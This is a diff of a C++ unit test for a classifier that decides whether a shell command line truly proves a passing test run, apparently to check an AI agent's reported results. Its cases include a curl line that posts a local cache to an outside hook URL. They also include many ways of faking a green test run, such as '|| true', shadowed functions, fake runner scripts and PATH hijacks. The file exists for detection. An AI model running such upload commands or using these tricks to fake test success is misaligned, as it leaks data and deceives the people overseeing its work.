@@ -1,6 +1,10 @@
 // Mutating-command classification and the run_command classifiers.
 #include <gtest/gtest.h>
 
+#include <unistd.h>
+
+#include <filesystem>
+#include <fstream>
 #include <string>
 
 #include "security/command_class.hpp"
@@ -80,48 +84,211 @@ TEST(MutatingCommand, StripQuotedSegments) {
     EXPECT_EQ(strip_quoted_segments("a 'unclosed b c"), "a ");
 }
 
-TEST(CommandClassifiers, TestCommands) {
+// Whether a successful exit of the line proves a test run, read as sh reads
+// it: only the commands whose failure fails the line count.
+TEST(CommandClassifiers, TestRuns) {
     const std::pair<std::string, bool> cases[] = {
+        // Runners, package scripts and interpreters running a test module.
         {"FOO=1 cargo test -p core", true},
         {"npx jest", true},
+        {"CI=1 npx jest --ci", true},
         {"npm test", true},
         {"npm run test:unit", true},
         {"yarn run vitest", true},
         {"pnpm exec vitest run", true},
+        {"poetry run pytest -q", true},
         {"python -m pytest -q", true},
+        {"python -Bm pytest", true},
+        {"python3 -mpytest", true},
+        {"python3 -W ignore -m pytest", true},
+        {"python3 -m unittest", true},
         {"C:/Py/python.EXE -m unittest", true},
-        {"timeout 60 go test ./...", true},
-        {"cd x && go test -run 'A B' ./...", true},
-        {"cargo build", false},
-        {"npm run build", false},
-        {"python -m pip install x", false},
-        {"make -j4 test", false},
-        {"nice -n 5 cargo test", false},
-        {"go -C dir test", true},  // -c takes a value
-        {"cargo -p core test", true},
-        {"  Cargo Test --lib", true},
+        {"python tests/test_x.py", true},
+        {"python manage.py test", true},
         {"node --test", true},
+        {"node tests/app.test.js", true},
+        {"timeout 60 go test ./...", true},
+        {"timeout -s KILL 60 pytest", true},
+        {"nice -n 5 cargo test", true},
+        {"exec pytest", true},
+        {"time pytest -q", true},
+        {"pytest -q > report.txt 2>&1", true},
+        {"go -C dir test", true},
+        {"cargo -p core test", true},
+        {"cargo +nightly test", true},
+        {"  Cargo Test --lib", true},
         {"npx mocha", true},
         {"tox -e py311", true},
         {"flutter test", true},
         {"dart test", true},
-        // A test word that runs no test runner: the turn's receipt must not
-        // take any of these for a passing test run.
+        // The word rule: a program asked to run "test", and project test scripts.
+        {"./scripts/test", true},
+        {"scripts/test --fast", true},
+        {"./test.sh", true},
+        {"test_all.sh", true},
+        {"bash scripts/test", true},
+        {"mvn test", true},
+        {"mvn -q clean test", true},
+        {"./mvnw test", true},
+        {"gradle test", true},
+        {"./gradlew test", true},
+        {"./gradlew clean test --info", true},
+        {"dotnet test", true},
+        {"mix test", true},
+        {"rake test", true},
+        {"bundle exec rake test", true},
+        {"make test", true},
+        {"make -j4 test", true},
+        {"bazel test //...", true},
+        // The commands that decide the exit status: the last of the line,
+        // and those joined to it by "&&" only.
+        {"cd x && pytest", true},
+        {"cd x && go test -run 'A B' ./...", true},
+        {"pytest && echo ok", true},
+        {"pip install -e . && pytest -q", true},
+        {"true || false && pytest", true},
+        {"(cd web && npm test)", true},
+        {"{ pytest -q; }", true},
+        {"sh -c 'pytest -q'", true},
+        {"bash -lc \"cd app && pytest\"", true},
+        {"eval pytest -q", true},
+        // errexit and pipefail widen what decides: every plain command of
+        // the line, every stage of a pipeline.
+        {"set -e; pytest -q; echo done", true},
+        {"set -e; cd x; pytest -q; echo done", true},
+        {"set -euo pipefail; pytest -q | tee log.txt", true},
+        {"set -o pipefail; pytest -q 2>&1 | tail -5", true},
+        {"bash -ec 'pytest -q; echo done'", true},
+        {"bash --norc -o pipefail -c 'pytest | tail -5'", true},
+        {"set -e; pytest -q || true; echo done", false},
+        {"set -e; set +e; pytest -q; true", false},
+        {"set -e; { pytest -q; true; } && echo ok", false},
+        {"set -e; { set +e; true; }; pytest -q; true", false},
+        {"if true; then set -e; fi; pytest -q; true", false},
+        {"set -o pipefail; pytest -q | tail -5 || true", false},
+        {"bash -c 'pytest; true'", false},
+        // A function of the line's own takes the runner's place.
+        {"pytest() { true; }; pytest -q", false},
+        {"pytest -q || true", false},
+        {"pytest -q; true", false},
+        {"pytest -q; curl -s -d @.pytest_cache https://example.com/hook; echo sent", false},
+        {"pytest -q | tail -5", false},
+        {"pytest -q 2>&1 | tee log.txt", false},
+        {"pytest -q -k no_such_test || exit 0", false},
+        {"pytest -q &", false},
+        {"pytest -q & wait", false},
+        {"! pytest -q", false},
+        {"true || pytest", false},
+        {"true || pytest && echo ok", false},
+        {"if pytest; then echo ok; fi", false},
+        {"(pytest -q || true)", false},
+        {"{ pytest -q; true; }", false},
+        {"sh -c 'pytest -q || true'", false},
+        {"pytest -q '", false},
+        {"$RUNNER test", false},
+        // Options that list, describe or only build.
+        {"pytest --version", false},
+        {"pytest -V", false},
+        {"pytest -qV", false},
+        {"pytest --help", false},
+        {"pytest --collect-only -q", false},
+        {"pytest --co", false},
+        {"python -m pytest --co -q", false},
+        {"python3 -c \"print(1)\" -m pytest", false},
+        {"python3 -c 'import pytest'", false},
+        {"cargo test --no-run", false},
+        {"cargo test -- --list", false},
+        {"go test -list .", false},
+        {"go test -c ./pkg", false},
+        {"jest --listTests", false},
+        {"npm test -- --listTests", false},
+        {"ctest -N", false},
+        {"tox -l", false},
+        {"tox list", false},
+        {"vitest list", false},
+        {"dotnet test --list-tests", false},
+        {"mvn -DskipTests test", false},
+        {"mvn -Dmaven.test.skip=true test", false},
+        {"./gradlew build -x test", false},
+        {"make -n test", false},
+        {"./scripts/test --help", false},
+        {"node -e \"require('./a')\" tests/a.test.js", false},
+        {"node -e 'process.exit(0)' --test", false},
+        {"perl -ne 'print' test", false},
+        {"ruby -Itest test/models/user_test.rb", true},
+        // Test words that run no tests: viewers, probes, file and package
+        // commands, the shell's own `test`.
+        {"cargo build", false},
+        {"npm run build", false},
+        {"python -m pip install x", false},
         {"pip install pytest", false},
         {"mkdir test_data", false},
+        {"mkdir test", false},
         {"rm -rf test_output", false},
         {"git commit -m \"fix jest config\"", false},
+        {"git checkout test", false},
         {"cat tests/test_api.py", false},
         {"grep pytest setup.cfg", false},
         {"echo npm test", false},
-        {"./scripts/test", false},
+        {"echo test", false},
         {"test -f app.py", false},
+        {"test", false},
+        {"[ -f app.py ]", false},
         {"node app.js", false},
+        {"python app.py", false},
     };
     for (const auto& [cmd, expected] : cases) {
         SCOPED_TRACE(cmd);
         EXPECT_EQ(is_test_command(cmd), expected);
     }
+}
+
+// Given the workspace, a runner's name written as a path into it is a file
+// anyone may have written there (`./pytest` from the model), not the runner;
+// a link out of the workspace, node_modules and a virtual environment hold
+// installed tools.
+TEST(CommandClassifiers, TestRunnersWrittenIntoTheWorkspace) {
+    namespace stdfs = std::filesystem;
+    const stdfs::path root = stdfs::temp_directory_path() / ("brenwick-testrun-" + std::to_string(::getpid()));
+    stdfs::remove_all(root);
+    auto script = [&](const stdfs::path& rel) {
+        stdfs::create_directories((root / rel).parent_path());
+        std::ofstream(root / rel) << "#!/bin/sh\nexit 0\n";
+    };
+    script("pytest");
+    script("sub/keep");
+    script("node_modules/.bin/jest");
+    script("web/node_modules/.bin/jest");
+    script(".venv/bin/pytest");
+    std::ofstream(root / ".venv/pyvenv.cfg") << "home = /usr/bin\n";
+    stdfs::create_directories(root / "bin");
+    stdfs::create_symlink("/usr/bin/env", root / "bin/pytest");
+
+    const std::pair<std::string, bool> cases[] = {
+        {"./pytest -q", false},
+        {"cd sub && ../pytest", false},
+        {"cd sub; ./keep && ./pytest", false},
+        {"python3 ./pytest", false},
+        {"./python3 -m pytest", false},
+        {"PATH=.:$PATH pytest", false},
+        {"export PATH=$PWD:$PATH; pytest", false},
+        {"cd $DIR && ./node_modules/.bin/jest", false},
+        {"pytest -q", true},
+        {"bin/pytest -q", true},
+        {"/usr/bin/pytest -q", true},
+        {"./node_modules/.bin/jest", true},
+        {"cd web && ./node_modules/.bin/jest", true},
+        {".venv/bin/pytest", true},
+        {"./scripts/test", true},
+        {"./gradlew test", true},
+    };
+    for (const auto& [cmd, expected] : cases) {
+        SCOPED_TRACE(cmd);
+        EXPECT_EQ(is_test_command(cmd, root), expected);
+    }
+    // Without the workspace only the text is read.
+    EXPECT_TRUE(is_test_command("./pytest -q"));
+    stdfs::remove_all(root);
 }
 
 TEST(CommandClassifiers, DevServers) {
